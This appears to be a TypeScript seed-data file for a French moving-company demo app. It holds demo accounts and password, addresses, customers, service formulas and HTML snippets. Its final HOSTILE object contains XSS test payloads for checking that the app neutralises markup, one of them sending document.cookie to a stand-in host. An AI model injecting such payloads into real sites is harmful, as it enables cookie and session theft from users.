/** Password of every demo account; a demo value, overridden by ORVA_DEMO_PASSWORD. */
export const DEMO_PASSWORD = 'orva-demo';

/**
 * Seeding makes one hash per entry and pairs the hashes with accounts by position, so a key
 * inserted in the middle shifts the pairing in seedOrganisation.
 */
export const DEMO_ACCOUNTS = {
  admin: 'admin@orva-demo.fr',
  gerant: 'gerant@orva-demo.fr',
  equipier: 'equipier@orva-demo.fr',
  interne: 'interne@orva-demo.fr',
  maintenance: 'maintenance@orva-demo.fr',
  ancienneVersion: 'ancienne-version@orva-demo.fr',
  documentsPerimes: 'documents-perimes@orva-demo.fr',
} as const;

// Places, customers, services and texts the demo orders are made of.

export interface Lieu {
  /**
   * Also compared by buildOrder: when both towns are equal, the second parking permit is left to a
   * 50% draw.
   */
  ville: string;
  /**
   * Text, so that the leading zero of 06000 survives.
   */
  cp: string;
  rue: string;
  /**
   * Decimal degrees, turned into radians inside roadKm. A wrong value shows up as a wrong distance
   * and, for flux 1, a wrong price.
   */
  lat: number;
  /**
   * Decimal degrees, negative west of Greenwich, as for Caen at -0.37.
   */
  lon: number;
}

/**
 * Plans name their places by these keys, while the benchmark walks the entries by position, so a
 * new entry in the middle changes the destinations of benchmark orders. lyon3 must stay, as they
 * all depart from it. satisfies checks each entry against Lieu yet keeps the exact keys, which a
 * plain Record annotation would lose.
 */
export const LIEUX = {
  paris11: { ville: 'Paris', cp: '75011', rue: '18 rue Oberkampf', lat: 48.864, lon: 2.37 },
  paris15: { ville: 'Paris', cp: '75015', rue: '112 rue de la Convention', lat: 48.84, lon: 2.292 },
  boulogne: {
    ville: 'Boulogne-Billancourt',
    cp: '92100',
    rue: '27 avenue Jean-Baptiste Clément',
    lat: 48.838,
    lon: 2.24,
  },
  versailles: {
    ville: 'Versailles',
    cp: '78000',
    rue: '9 rue de la Paroisse',
    lat: 48.806,
    lon: 2.13,
  },
  lille: { ville: 'Lille', cp: '59000', rue: '3 rue Nationale', lat: 50.637, lon: 3.063 },
  rouen: { ville: 'Rouen', cp: '76000', rue: '45 rue du Gros-Horloge', lat: 49.441, lon: 1.09 },
  caen: { ville: 'Caen', cp: '14000', rue: '14 rue Écuyère', lat: 49.183, lon: -0.37 },
  rennes: { ville: 'Rennes', cp: '35000', rue: '6 quai Lamartine', lat: 48.112, lon: -1.681 },
  nantes: { ville: 'Nantes', cp: '44000', rue: '21 quai de la Fosse', lat: 47.211, lon: -1.566 },
  angers: { ville: 'Angers', cp: '49000', rue: '30 rue Saint-Aubin', lat: 47.47, lon: -0.553 },
  tours: { ville: 'Tours', cp: '37000', rue: '58 rue Nationale', lat: 47.394, lon: 0.684 },
  orleans: { ville: 'Orléans', cp: '45000', rue: '12 rue de Bourgogne', lat: 47.902, lon: 1.909 },
  bordeaux: {
    ville: 'Bordeaux',
    cp: '33000',
    rue: '15 cours de l’Intendance',
    lat: 44.842,
    lon: -0.576,
  },
  toulouse: {
    ville: 'Toulouse',
    cp: '31000',
    rue: '9 rue d’Alsace-Lorraine',
    lat: 43.604,
    lon: 1.444,
  },
  montpellier: {
    ville: 'Montpellier',
    cp: '34000',
    rue: '4 rue de la Loge',
    lat: 43.611,
    lon: 3.877,
  },
  marseille: { ville: 'Marseille', cp: '13006', rue: '7 rue Paradis', lat: 43.292, lon: 5.377 },
  aix: { ville: 'Aix-en-Provence', cp: '13100', rue: '22 cours Mirabeau', lat: 43.527, lon: 5.447 },
  nice: { ville: 'Nice', cp: '06000', rue: '10 rue de France', lat: 43.697, lon: 7.265 },
  lyon2: { ville: 'Lyon', cp: '69002', rue: '35 rue de la République', lat: 45.76, lon: 4.835 },
  lyon3: { ville: 'Lyon', cp: '69003', rue: '42 cours Lafayette', lat: 45.763, lon: 4.852 },
  lyon5: { ville: 'Lyon', cp: '69005', rue: '8 rue Saint-Jean', lat: 45.762, lon: 4.827 },
  lyon6: { ville: 'Lyon', cp: '69006', rue: '71 boulevard des Belges', lat: 45.771, lon: 4.852 },
  lyon7: { ville: 'Lyon', cp: '69007', rue: '120 avenue Jean Jaurès', lat: 45.742, lon: 4.841 },
  lyon8: { ville: 'Lyon', cp: '69008', rue: '5 avenue des Frères Lumière', lat: 45.745, lon: 4.87 },
  villeurbanne: {
    ville: 'Villeurbanne',
    cp: '69100',
    rue: '88 cours Émile Zola',
    lat: 45.77,
    lon: 4.88,
  },
  stetienne: {
    ville: 'Saint-Étienne',
    cp: '42000',
    rue: '19 rue des Martyrs de Vingré',
    lat: 45.439,
    lon: 4.387,
  },
  grenoble: { ville: 'Grenoble', cp: '38000', rue: '2 place Grenette', lat: 45.19, lon: 5.727 },
  annecy: { ville: 'Annecy', cp: '74000', rue: '16 rue Royale', lat: 45.9, lon: 6.125 },
  clermont: {
    ville: 'Clermont-Ferrand',
    cp: '63000',
    rue: '11 rue des Gras',
    lat: 45.778,
    lon: 3.086,
  },
  dijon: { ville: 'Dijon', cp: '21000', rue: '40 rue de la Liberté', lat: 47.322, lon: 5.038 },
  strasbourg: { ville: 'Strasbourg', cp: '67000', rue: '5 place Kléber', lat: 48.583, lon: 7.746 },
  metz: { ville: 'Metz', cp: '57000', rue: '24 rue Serpenoise', lat: 49.118, lon: 6.175 },
} satisfies Record<string, Lieu>;

/**
 * Follows the keys of LIEUX, so a place added there is accepted here at once.
 */
export type LieuKey = keyof typeof LIEUX;

/**
 * First name, then surname. Taken in turn and not at random: the 41st order gets the first
 * customer again. The slugs of both form the email, so two names that differ only by accents would
 * share one address.
 */
export const CLIENTS: readonly [string, string][] = [
  ['Camille', 'Durand'],
  ['Julien', 'Lefebvre'],
  ['Sophie', 'Mercier'],
  ['Nicolas', 'Fontaine'],
  ['Émilie', 'Rousseau'],
  ['Thomas', 'Chevalier'],
  ['Claire', 'Blanchard'],
  ['Antoine', 'Gauthier'],
  ['Léa', 'Perrin'],
  ['Hugo', 'Morel'],
  ['Manon', 'Girard'],
  ['Maxime', 'André'],
  ['Chloé', 'Lambert'],
  ['Alexandre', 'Bonnet'],
  ['Inès', 'François'],
  ['Romain', 'Martinez'],
  ['Sarah', 'Legrand'],
  ['Quentin', 'Garnier'],
  ['Pauline', 'Faure'],
  ['Mathieu', 'Roussel'],
  ['Laura', 'Clément'],
  ['Benoît', 'Vincent'],
  ['Océane', 'Muller'],
  ['Guillaume', 'Lefèvre'],
  ['Anaïs', 'Boyer'],
  ['Florian', 'Guérin'],
  ['Marion', 'Fournier'],
  ['Jérémy', 'Dumas'],
  ['Lucie', 'Renaud'],
  ['Kévin', 'Barbier'],
  ['Élodie', 'Arnaud'],
  ['Sébastien', 'Roche'],
  ['Justine', 'Picard'],
  ['Damien', 'Caron'],
  ['Mélanie', 'Aubert'],
  ['Adrien', 'Meyer'],
  ['Charlotte', 'Huet'],
  ['Vincent', 'Brun'],
  ['Amandine', 'Masson'],
  ['Yannick', 'Marchand'],
];

/**
 * type is the text stored on the order; facteur multiplies the base and distance part of the
 * price. At 100 km, 420 + 155 = 575 becomes 488.75 in eco and 920 in luxe, before the random
 * supplement and rounding. standard must exist, as buildOrder falls back to it.
 */
export const FORMULES = {
  eco: { type: 'Déménagement Formule Économique', facteur: 0.85 },
  standard: { type: 'Déménagement Formule Standard', facteur: 1 },
  confort: { type: 'Déménagement Formule Confort', facteur: 1.25 },
  luxe: { type: 'Déménagement Formule Luxe', facteur: 1.6 },
  piano: { type: 'Transport de piano droit', facteur: 0.7 },
} as const;

export type Formule = keyof typeof FORMULES;

/**
 * A plan's piv number is an index into this list, 0 when absent, so new labels belong at the end:
 * reordering relabels existing orders.
 */
export const PIV_TYPES = [
  'Livraison et installation d’électroménager',
  'Montage de meubles en kit',
  'Débarras de cave',
  'Manutention lourde (coffre-fort)',
  'Transfert de mobilier de bureau',
  'Enlèvement d’encombrants',
] as const;

/**
 * min and max are both reachable: 15 to 40 boxes come from 15 + floor(rand * 26). Equal bounds fix
 * the quantity, so the last entry can only give 0. Each entry has a 60% chance and the result is
 * cut to six in list order, which makes entries near the end rarer.
 */
export const CONTENU: readonly { libelle: string; min: number; max: number; plus?: string }[] = [
  { libelle: 'Cartons standard', min: 15, max: 40 },
  { libelle: 'Cartons livres', min: 5, max: 20 },
  { libelle: 'Penderies cartonnées', min: 2, max: 5 },
  { libelle: 'Armoire 2 portes', min: 1, max: 2 },
  { libelle: 'Canapé 3 places', min: 1, max: 1 },
  { libelle: 'Lit double à démonter', min: 1, max: 2 },
  { libelle: 'Lave-linge', min: 1, max: 1 },
  { libelle: 'Réfrigérateur américain', min: 1, max: 1 },
  { libelle: 'Table et chaises', min: 1, max: 1, plus: ' lot' },
  { libelle: 'Volume total estimé', min: 12, max: 45, plus: ' m³' },
  { libelle: 'Plantes vertes', min: 0, max: 0 },
];

/**
 * Used on flux 1 orders without a devis: each label is kept with a 45% chance, then the list is
 * cut to four, so an order can also end up with none.
 */
export const OPTIONS = [
  'Fourniture de 20 cartons',
  'Démontage et remontage du mobilier',
  'Emballage de la vaisselle',
  'Housses de protection pour matelas',
  'Monte-meubles extérieur',
  'Garde-meubles 1 mois',
  'Assurance ad valorem',
] as const;

/**
 * HTML fragments. Departure and arrival draw separately, so both ends can show the same text;
 * hostile plans take theirs from HOSTILE and draw nothing here.
 */
export const INFOS_LIEU = [
  '<b>Étage :</b> 3<br><b>Ascenseur :</b> non<br><b>Portage :</b> environ 15 m',
  '<b>Étage :</b> rez-de-chaussée<br><b>Accès camion :</b> oui',
  '<b>Étage :</b> 5<br><b>Ascenseur :</b> oui (4 personnes)<ul><li>Cave à vider</li><li>Grenier accessible par trappe</li></ul>',
  '<b>Maison</b> avec jardin<br>Stationnement possible dans l’allée',
  '<b>Étage :</b> 2<br><b>Ascenseur :</b> non<ul><li>Escalier étroit</li><li>Digicode 4521B</li></ul>',
];

/**
 * Plain text without tags, drawn twice for each flux 1 order, hostile plans included. Changing the
 * length remaps the picks but not the number of draws: 0.5 picks index 2 of 5, and would pick
 * index 3 of 6.
 */
export const COMMENTAIRES_LIEU = [
  'Accès par la cour intérieure, sonner chez le gardien.',
  'Rue en sens unique, prévoir de se garer sur la place voisine.',
  'Le client sera présent dès 7h30.',
  'Parking souterrain limité à 1,90 m.',
  '',
];

/**
 * One per flux 1 order unless the plan is hostile. The tags are limited to p, b, br, ul and li,
 * with no attributes, which sets these texts apart from HOSTILE.
 */
export const NOTICES = [
  '<p><b>Formule Confort :</b> emballage du fragile par nos soins.</p><ul><li>Protection des sols et des portes</li><li>Démontage et remontage du mobilier</li></ul>',
  '<p>Le client emballe ses cartons. <b>Vérifier</b> la fermeture de chaque carton avant chargement.</p>',
  '<p><b>Important :</b> objets de valeur déclarés (tableaux, miroir ancien).<br>Prévoir des couvertures supplémentaires.</p>',
  '<ul><li>Prévoir sangles et diable</li><li>Plans de l’accès envoyés au client</li></ul>',
];

/** Markup the app must neutralise, next to ordinary formatting. */
export const HOSTILE = {
  departInfo: '<b>Étage :</b> 2<br><script>alert("depart_info")</script><b>Ascenseur :</b> oui',
  arriveeInfo:
    '<img src=x onerror="alert(\'arrivee_info\')"><b>Accès poids lourds</b> : <a href="javascript:alert(\'lien\')">voir le plan</a> ou <a href="https://exemple.invalid/acces-poids-lourds">l’itinéraire conseillé</a><ul><li>Digicode 1984</li></ul>',
  notice:
    '<p><b>Notice :</b> matériel fragile.</p><iframe src="https://exemple.invalid/piege" width="300" height="200"></iframe><ul><li>Prévoir des sangles</li></ul>',
  preparation:
    'Cartons livrés <b>lundi</b><br><script>document.location="https://exemple.invalid/?c="+document.cookie</script>',
};
